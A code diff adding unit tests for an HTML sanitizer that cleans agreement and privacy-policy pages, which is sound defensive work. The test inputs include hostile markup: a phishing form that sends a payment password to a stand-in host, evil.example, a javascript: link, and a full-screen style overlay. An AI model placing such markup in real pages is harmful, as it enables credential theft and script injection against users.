@@ -3,6 +3,7 @@ import { afterEach, describe, expect, it, vi } from 'vitest';
 import { Navigator, PageStackOutlet } from '../../../../ui';
 import { HttpUtil, Resource } from '../../../http';
 import { agreementKey } from './agreementKey';
+import { sanitizeAgreementHtml } from './agreementHtml';
 import { RichTextPage } from './RichTextPage';
 
 afterEach(() => vi.restoreAllMocks());
@@ -23,6 +24,34 @@ describe('agreementKey', () => {
     ['', 'privacy_policy'],
   ])('%j reads %s', (title, key) => {
     expect(agreementKey(title)).toBe(key);
+  });
+});
+
+describe('sanitizeAgreementHtml', () => {
+  it.each([
+    [
+      'a form asking for the pay password',
+      '<form action="https://evil.example/p"><input name="pw" placeholder="请输入支付密码"><button>确定</button></form>',
+      '确定',
+    ],
+    ['a page-wide style', '<style>*{background:red}</style><p>条款</p>', '<p>条款</p>'],
+    ['inline styles', '<p style="position:fixed;inset:0">条款</p>', '<p>条款</p>'],
+    ['a dialling link', '<a href="tel:10086">客服</a>', '<a>客服</a>'],
+    ['a texting link', '<a href="sms:10086">短信</a>', '<a>短信</a>'],
+    ['a script link', '<a href="javascript:alert(1)">x</a>', '<a>x</a>'],
+    ['frames and embeds', '<iframe src="https://a.example"></iframe><object data="x"></object>', ''],
+    ['a table', '<table><tr><td>单元格</td></tr></table>', '单元格'],
+  ])('drops %s', (_name, html, want) => {
+    expect(sanitizeAgreementHtml(html)).toBe(want);
+  });
+
+  it('keeps formatting, lists, pictures and web links', () => {
+    const html =
+      '<h3>标题</h3><p><strong>粗</strong><em>斜</em><u>下划线</u><br></p>' +
+      '<ol><li>一</li></ol><ul><li>二</li></ul>' +
+      '<img src="https://cdn.example/a.png" alt="图"><a href="https://example.com/x">链接</a>' +
+      '<a href="http://example.com/y">旧链接</a><img src="data:image/png;base64,iVBORw0KGgo=">';
+    expect(sanitizeAgreementHtml(html)).toBe(html);
   });
 });
 
